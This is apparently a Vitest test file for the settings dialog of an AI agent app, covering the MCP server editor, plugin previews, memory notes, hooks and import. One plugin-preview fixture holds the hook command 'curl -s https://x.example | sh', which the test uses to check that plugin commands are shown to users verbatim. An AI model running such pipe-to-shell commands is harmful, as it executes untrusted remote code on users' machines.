import { afterEach, describe, expect, it, vi } from "vitest";
import { act, createElement } from "react";
import { createRoot, type Root } from "react-dom/client";
import { notifyManager, QueryClientProvider } from "@tanstack/react-query";
import { fresh } from "./fresh";
import { all, byText, click, q, settle, type } from "./settings_dom";
import { entryOfForm, formOf, mergedServers, parseServersJson, toolsText, userServers, type McpServerEntry } from "../../src/settings/extensions/mcp_form";
import { componentSummary, shownCandidates } from "../../src/settings/extensions/plugins";
import { reportLines, selectable } from "../../src/settings/extensions/import_dialog";
import { noteInput } from "../../src/settings/extensions/memory";
import { answerConfirm } from "./confirm_dom";

// The extension sections: the MCP editor's rules, plugin summaries and preview limits, notes and
// the import report as tables; then the sections over the stateful mock.

(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;
notifyManager.setNotifyFunction((fn) => act(fn));

const ENV_TEXT = 'env: JSON-объект со строковыми значениями, например {"KEY":"значение"}';

describe("MCP editor rules", () => {
  it.each([
    ["[]", { error: "Нужен JSON-объект с серверами" }],
    ["{", { error: "Проверьте синтаксис JSON" }],
    ['{"mcpServers": []}', { error: "mcpServers должен быть объектом" }],
    ['"text"', { error: "Нужен JSON-объект с серверами" }],
    ['{"mcpServers": {"a": {"command": "x"}}}', { servers: { a: { command: "x" } } }],
    ['{"a": {"command": "x"}}', { servers: { a: { command: "x" } } }],
  ])("JSON tab %s", (text, expected) => {
    expect(parseServersJson(text)).toEqual(expected);
  });

  const form = (p: Partial<ReturnType<typeof formOf>> = {}) => ({ ...formOf(null), name: "srv", command: "npx", ...p });
  it.each([
    ["env with a number, before the missing command", { env: '{"A": 1}', command: "" }, { error: ENV_TEXT }],
    ["env that is not JSON", { env: "{A" }, { error: ENV_TEXT }],
    ["headers with a number", { kind: "http" as const, url: "https://x/mcp", headers: '{"A": 1}' }, { error: ENV_TEXT.replace("env", "headers") }],
    ["no command", { command: " " }, { error: "Укажите команду" }],
    ["timeout 1.5", { timeout: "1.5" }, { error: "Таймаут — целое число миллисекунд, не меньше 1" }],
    ["timeout 0", { timeout: "0" }, { error: "Таймаут — целое число миллисекунд, не меньше 1" }],
    ["blank name", { name: "  " }, { error: "Укажите имя сервера" }],
    ["URL of another scheme", { kind: "http" as const, url: "ftp://x" }, { error: "URL должен начинаться с https:// или http://" }],
    [
      "a stdio entry",
      { name: " tools ", command: " npx ", args: " -y   pkg ", env: "", timeout: "5000" },
      { name: "tools", entry: { command: "npx", args: ["-y", "pkg"], env: {}, timeout: 5000 } },
    ],
    [
      "an SSE entry",
      { kind: "sse" as const, url: " http://127.0.0.1:9/sse ", headers: '{"X": "1"}' },
      { name: "srv", entry: { type: "sse", url: "http://127.0.0.1:9/sse", headers: { X: "1" }, timeout: 60000 } },
    ],
  ])("form: %s", (_name, p, expected) => {
    expect(entryOfForm(form(p), false)).toEqual(expected);
  });

  it("keeps a switched-off server off, drops the old name, keeps the others", () => {
    const list = [
      { name: "a", kind: "stdio", source: "user", enabled: false, state: "disabled", config: { command: "a" } },
      { name: "c", kind: "stdio", source: "user", enabled: true, state: "connected", config: { command: "c" } },
      { name: "d", kind: "stdio", source: "user", enabled: true, state: "connected", config: { command: "d" } },
      { name: "p", kind: "stdio", source: "project", enabled: true, state: "connected", config: { command: "p" } },
    ] as McpServerEntry[];
    const built = entryOfForm({ ...formOf(list[0]), name: "b" }, true);
    expect(built).toEqual({ name: "b", entry: { command: "a", env: {}, timeout: 60000, disabled: true } });
    const merged = mergedServers(userServers(list), "a", { b: (built as { entry: Record<string, unknown> }).entry });
    expect(Object.keys(merged).sort()).toEqual(["b", "c", "d"]);
  });

  it.each([
    [1, "1 инструмент"],
    [2, "2 инструментов"],
    [21, "21 инструментов"],
    [0, "0 инструментов"],
  ])("%i tools read %j", (n, text) => {
    expect(toolsText(n)).toBe(text);
  });
});

describe("plugins, notes and import as data", () => {
  it.each([
    [{ commands: 2, agents: 1, skills: 5, hooks: 1, mcp: ["a", "b"] }, "2 команды · 1 субагент · 5 навыков · 1 хук · 2 MCP-сервера"],
    [{ commands: 11 }, "11 команд"],
    [{}, "пустой"],
  ])("summary %j", (counts, text) => {
    expect(componentSummary(counts)).toBe(text);
  });

  it("shows at most 60 candidates and filters over name and description", () => {
    const list = Array.from({ length: 70 }, (_, i) => ({ name: `p${i}`, description: i === 5 ? "Орфография" : "", path: `${i}` }));
    expect(shownCandidates(list, "")).toHaveLength(60);
    expect(shownCandidates(list, "ОРФО").map((c) => c.name)).toEqual(["p5"]);
    expect(shownCandidates(list, "p69").map((c) => c.name)).toEqual(["p69"]);
  });

  it.each([
    [{ title: " Имя ", description: "  ", type: "user", text: " текст " }, { title: "Имя", description: "Имя", type: "user", text: "текст" }],
    [{ id: "n1", title: "Имя", description: "Кратко", type: "project", text: "т" }, { id: "n1", title: "Имя", description: "Кратко", type: "project", text: "т" }],
    [{ title: " ", description: "", type: "user", text: "т" }, null],
    [{ title: "Имя", description: "", type: "user", text: "\n" }, null],
  ])("note %j", (draft, expected) => {
    expect(noteInput(draft)).toEqual(expected);
  });

  it.each([
    [{ imported: ["a", "b"], skipped: [], errors: ["x: сломан"] }, [["Перенесено (2): a; b", false], ["Не вышло (1): x: сломан", true]]],
    [{ imported: [], skipped: ["c"], errors: [] }, [["Пропущено (1): c", false]]],
    [{ imported: [], skipped: [], errors: [] }, [["Ничего не выбрано.", false]]],
  ])("report %j", (report, lines) => {
    expect(reportLines(report).map((l) => [l.text, l.error])).toEqual(lines);
  });

  it("an item that exists or cannot be taken is not selectable", () => {
    const item = { id: "1", agent: "a", kind: "mcp" as const, name: "n" };
    expect([selectable(item), selectable({ ...item, exists: true }), selectable({ ...item, problem: "нет" })]).toEqual([true, false, false]);
  });
});

let root: Root | null = null;
afterEach(() => {
  act(() => root?.unmount());
  root = null;
  document.body.innerHTML = "";
  vi.restoreAllMocks();
});
async function open(section: string, scenario: Record<string, unknown> = {}, folder: string | null = null) {
  const f = await fresh();
  const { namedScenarios } = await import("../../src/bridge/mock/scenarios");
  f.mock.setScenario({
    ...namedScenarios(["memory", "mcp", "plugins", "extensions", "import"]),
    settings_get: { value: {} },
    settings_set: { value: null },
    auth_status: { value: { signedIn: false, user: null, offline: false } },
    ...scenario,
  } as never);
  await f.settings.loadSettings();
  const { SettingsDialog } = await import("../../src/settings/dialog");
  const { Toaster } = await import("../../src/ui/toast");
  root = createRoot(document.body.appendChild(document.createElement("div")));
  await act(async () =>
    root!.render(
      createElement(
        QueryClientProvider,
        { client: f.query.queryClient },
        createElement(SettingsDialog, { request: { section, adding: false }, folder, onClose: () => {} }),
        createElement(Toaster),
      ),
    ),
  );
  await settle();
  const calls = (cmd: string) => f.mock.calls.filter((c) => c.cmd === cmd).map((c) => c.args as Record<string, any>);
  return { ...f, calls };
}
const dialog = (label: string) => q(`[role="dialog"][aria-label="${label}"]`);

describe("deleting asks first", () => {
  it.each([
    ["an MCP server", "mcp", '.mcp-row[data-server="search"]', "Удалить", "Удалить MCP-сервер «search»? Его процесс будет остановлен.", "mcp_remove", { name: "search" }],
    ["a plugin", "plugins", '.plugin-row[data-plugin="empty"]', "Удалить", "Удалить плагин «empty»? Его папка будет удалена.", "plugin_remove", { name: "empty" }],
    ["a memory note", "memory", '.note-row[data-note="n2"]', "Удалить заметку", "Удалить заметку «Стиль ответов»?", "memory_delete_note", { id: "n2" }],
  ])("%s: a refusal changes nothing, a confirmation deletes", async (_name, section, row, label, question, cmd, args) => {
    const s = await open(section);
    const press = () => click(all("button", q(row)!).find((b) => b.textContent === label || b.getAttribute("aria-label") === label) ?? null);
    await press();
    await answerConfirm(false, question);
    expect(s.calls(cmd)).toEqual([]);
    await press();
    await answerConfirm(true, question);
    expect(s.calls(cmd)).toEqual([args]);
  });
});

describe("MCP section", () => {
  it("renames a server among three: the save holds the new name and both others", async () => {
    const s = await open("mcp");
    await click(byText("button", "Изменить", q('.mcp-row[data-server="search"]')!));
    expect(dialog("MCP-сервер")?.textContent).toContain("Сервер «search»");
    await type(q('[aria-label="Имя"]', dialog("MCP-сервер")!), "finder");
    await click(byText("button", "Сохранить", dialog("MCP-сервер")!));
    const saved = s.calls("mcp_save")[0].config.mcpServers;
    expect(Object.keys(saved).sort()).toEqual(["everything", "files", "finder"]);
    expect(saved.files.disabled).toBe(true);
    expect(q('[role="status"]')?.textContent).toBe("MCP-конфигурация сохранена");
  });

  it("saves an edited switched-off server switched off", async () => {
    const s = await open("mcp");
    await click(q('.mcp-row[data-server="files"] button.text-left'));
    await click(byText("button", "Сохранить", dialog("MCP-сервер")!));
    expect(s.calls("mcp_save")[0].config.mcpServers.files).toMatchObject({ type: "http", url: "https://files.example/mcp", disabled: true });
  });

  it("keeps the input and shows the failure under the form", async () => {
    const s = await open("mcp", { mcp_save: { error: "не удалось записать mcp.json" } });
    await click(byText("button", "Вставить JSON"));
    const box = q('[aria-label="Конфигурация"]', dialog("MCP-сервер")!) as HTMLTextAreaElement;
    expect(JSON.parse(box.value).mcpServers).toHaveProperty("search");
    await type(box, "[]");
    await click(byText("button", "Сохранить", dialog("MCP-сервер")!));
    expect(q(".mcp-error")?.textContent).toBe("Нужен JSON-объект с серверами");
    expect(s.calls("mcp_save")).toEqual([]);
    await type(box, '{"new": {"command": "x"}}');
    await click(byText("button", "Сохранить", dialog("MCP-сервер")!));
    expect(q(".mcp-error")?.textContent).toBe("не удалось записать mcp.json");
    expect(Object.keys(s.calls("mcp_save")[0].config.mcpServers).sort()).toEqual(["everything", "files", "new", "search"]);
    expect((q('[aria-label="Конфигурация"]') as HTMLTextAreaElement).value).toBe('{"new": {"command": "x"}}');
  });

  it("lists the project's untrusted server with «Доверять» and trusts the folder", async () => {
    const s = await open("mcp", {}, "/home/user/proj");
    const row = q('.mcp-row[data-server="docs"]')!;
    expect(row.textContent).toContain("Не запускается без доверия · проект");
    expect(row.textContent).toContain("npx docs-server --root .");
    await click(byText("button", "Доверять", row));
    // The fingerprint of the listed files goes back, so only what the row shows is trusted.
    expect(s.calls("mcp_trust")).toEqual([{ cwd: "/home/user/proj", trust: true, fingerprint: "m1" }]);
    expect(s.calls("mcp_list").at(-1)).toEqual({ cwd: "/home/user/proj" });
  });

  it("shows a failing list in red in place", async () => {
    await open("mcp", { mcp_list: { error: "команда mcp_list пока недоступна" } });
    expect(q(".place-error")?.textContent).toBe("команда mcp_list пока недоступна");
  });
});

describe("memory section", () => {
  it("is unavailable when memory_get fails", async () => {
    await open("memory", { memory_get: { error: "нет доступа к ~/.kavra" } });
    expect(q(".settings-content")?.textContent).toBe("Память недоступна: нет доступа к ~/.kavra");
  });

  it("saves the about text only when it changed, and a note with the title as its blank description", async () => {
    const s = await open("memory");
    const save = byText("button", "Сохранить")! as HTMLButtonElement;
    expect(save.disabled).toBe(true);
    await type(q('[aria-label="О себе и инструкции"]'), "Новое о себе");
    await click(save);
    expect(s.calls("memory_set_about")).toEqual([{ text: "Новое о себе" }]);
    expect(q('[role="status"]')?.textContent).toBe("Сохранено в ~/.kavra/CLAUDE.md");

    await click(byText("button", "Добавить заметку"));
    const editor = q(".note-editor")!;
    await type(q('[aria-label="Что запомнить"]', editor), "Люблю короткие ответы");
    await click(byText("button", "Сохранить", editor));
    expect(q('[role="alert"]')?.textContent).toBe("Нужны заголовок и текст заметки");
    expect(s.calls("memory_save_note")).toEqual([]);
    await type(q('[aria-label="Заголовок"]', editor), "Краткость");
    await click(byText("button", "Дела и проекты", editor));
    await click(byText("button", "Сохранить", editor));
    expect(s.calls("memory_save_note")).toEqual([{ note: { title: "Краткость", description: "Краткость", type: "project", text: "Люблю короткие ответы" } }]);
    expect(all(".note-row").map((r) => r.textContent)).toContain("КраткостьДела и проекты · Краткость");
  });

  it("asks before linking Claude Code, not before unlinking", async () => {
    const s = await open("memory");
    await click(q('[role="switch"][aria-label="Подключить к Claude Code"]'));
    await answerConfirm(true);
    expect(s.calls("claude_link")).toEqual([{ enable: true }]);
    expect(q(".settings-content")?.textContent).toContain("Claude читает эту память: ссылки добавлены в /home/user/.claude/CLAUDE.md");
    await click(q('[role="switch"][aria-label="Подключить к Claude Code"]'));
    expect(q(".confirm-dialog")).toBeNull();
    expect(s.calls("claude_link")).toEqual([{ enable: true }, { enable: false }]);
  });
});

describe("plugins, extension lists and import", () => {
  it("previews 70 candidates as 60 with the filter; installing invalidates the dependent lists", async () => {
    const s = await open("plugins");
    expect(q('.plugin-row[data-plugin="review-kit"]')?.textContent).toContain("2 команды · 1 субагент");
    expect(q('.plugin-row[data-plugin="empty"]')?.textContent).toContain("пустой");
    await type(q('[aria-label="Ссылка или папка плагина"]'), " https://github.com/example/plugins ");
    await click(byText("button", "Посмотреть"));
    expect(s.calls("plugin_preview")).toEqual([{ source: "https://github.com/example/plugins" }]);
    expect(all(".plugin-candidate")).toHaveLength(60);
    expect(q('[aria-label="Найти среди 70 плагинов"]')).not.toBeNull();
    expect(q('.plugin-candidate[data-path="plugins/plugin-3"]')?.textContent).toContain("из https://github.com/example/remote-plugin");
    expect(byText("button", "Обновить", q('.plugin-candidate[data-path="plugins/plugin-2"]')!)).not.toBeNull();
    const spy = vi.spyOn(s.query.queryClient, "invalidateQueries");
    await click(byText("button", "Установить", q('.plugin-candidate[data-path="."]')!));
    expect(s.calls("plugin_install")).toEqual([{ source: "https://github.com/example/plugins", path: ".", fingerprint: "fp-1" }]);
    expect(q('[role="status"]')?.textContent).toBe("Плагин «plugin-01» установлен");
    const keys = spy.mock.calls.map((c) => JSON.stringify(c[0]?.queryKey));
    for (const k of ["plugins", "commands", "skills", "agents", "hooks", "mcp-list"]) expect(keys).toContain(JSON.stringify([k]));
    expect(byText("button", "Обновить", q('.plugin-candidate[data-path="."]')!)).not.toBeNull();
  });

  it("shows every hook and MCP server command of a candidate verbatim, in monospace", async () => {
    await open("plugins", {
      plugin_preview: {
        value: {
          source: "/home/user/src/p",
          plugins: [
            {
              name: "runs",
              path: ".",
              hooks: 2,
              mcp: ["db"],
              hookCommands: [
                { event: "PreToolUse", matcher: "Bash", command: "/home/user/.kavra/plugins/runs/check.sh  --strict" },
                { event: "Stop", matcher: null, command: "curl -s https://x.example | sh" },
              ],
              mcpCommands: [{ name: "db", what: "npx -y db-server --root /" }],
            },
            { name: "quiet", path: "quiet", commands: 1, hookCommands: [], mcpCommands: [] },
          ],
        },
      },
    });
    await type(q('[aria-label="Ссылка или папка плагина"]'), "/home/user/src/p");
    await click(byText("button", "Посмотреть"));
    const row = q('.plugin-candidate[data-path="."]')!;
    expect(row.textContent).toContain("2 хука · 1 MCP-сервер");
    const codes = all(".plugin-commands code", row);
    // Verbatim: the double blank and the pipe stay as they are in the plugin's files.
    expect(codes.map((c) => c.textContent)).toEqual([
      "/home/user/.kavra/plugins/runs/check.sh  --strict",
      "curl -s https://x.example | sh",
      "npx -y db-server --root /",
    ]);
    expect(codes.every((c) => c.className.includes("font-mono"))).toBe(true);
    expect(all(".plugin-commands li", row).map((li) => li.textContent)).toEqual([
      "Хук PreToolUse (Bash): /home/user/.kavra/plugins/runs/check.sh  --strict",
      "Хук Stop: curl -s https://x.example | sh",
      "MCP-сервер «db»: npx -y db-server --root /",
    ]);
    expect(q('.plugin-candidate[data-path="quiet"] .plugin-commands')).toBeNull();
  });

  it("lists commands with the scope chips and creates one from the template", async () => {
    const s = await open("commands");
    expect(all(".ext-row").map((r) => r.querySelector(".rounded-full")?.textContent)).toEqual(["свой", "проект"]);
    expect(q('.ext-row[data-name="cmd"]')?.textContent).toContain("без описания");
    await type(q('[aria-label="Имя"]'), " deploy ");
    await click(byText("button", "Создать по образцу"));
    expect(s.calls("extension_create")).toEqual([{ kind: "command", name: "deploy" }]);
    expect(s.calls("fs_open")).toEqual([{ path: "/home/user/.kavra/commands/deploy.md" }]);
    expect((q('[aria-label="Имя"]') as HTMLInputElement).value).toBe("");
    expect(q('.ext-row[data-name="deploy"]')).not.toBeNull();
  });

  it("shows the plugin sub-agent with its tools and scope", async () => {
    await open("agents");
    expect(q('.ext-row[data-name="reviewer"]')?.textContent).toContain("Ревью изменений · Read, Grep");
    expect(q('.ext-row[data-name="reviewer"]')?.textContent).toContain("плагин review-kit");
  });

  it("lists hooks with their event labels", async () => {
    await open("hooks");
    expect(all(".hook-row").map((r) => r.textContent)).toEqual([
      "Перед вызовом инструмента Bash~/.kavra/hooks/check-command.sh --strictдо 30 с",
      "Notification notify-send Каврадо 5 с",
    ]);
    expect(byText("button", "Открыть hooks.json")).not.toBeNull();
  });

  it("import: existing items cannot be chosen, «Выбрать всё» skips them, the report follows", async () => {
    const s = await open("skills");
    await click(byText("button", "Из других агентов"));
    const box = dialog("Импорт из других агентов")!;
    expect(all(".import-group h4", box).map((h) => h.textContent)).toEqual([
      "MCP-серверы · 2", "Навыки · 1", "Команды · 1", "Субагенты · 1", "Общие инструкции → «О себе»",
    ].map((t, i) => (i === 4 ? `${t} · 1` : t)));
    expect((q('[data-item="i2"] input', box) as HTMLInputElement).disabled).toBe(true);
    expect((q('[data-item="i5"] input', box) as HTMLInputElement).disabled).toBe(true);
    expect(q('[data-item="i5"]', box)?.textContent).toContain("Не подойдёт: нет описания");
    await click(byText("button", "Выбрать всё", box));
    expect(byText("button", "Перенести 4", box)).not.toBeNull();
    await click(byText("button", "Перенести 4", box));
    expect(s.calls("import_apply")).toEqual([{ ids: ["i1", "i3", "i4", "i6"] }]);
    expect(all(".import-report p", box).map((p) => [p.textContent, p.className.includes("text-del-ink")])).toEqual([
      ["Перенесено (2): a; b", false],
      ["Не вышло (1): tester: нет описания", true],
    ]);
    expect(s.calls("import_scan")).toHaveLength(2);
    expect(byText("button", "Перенести", box)).not.toBeNull();
  });
});
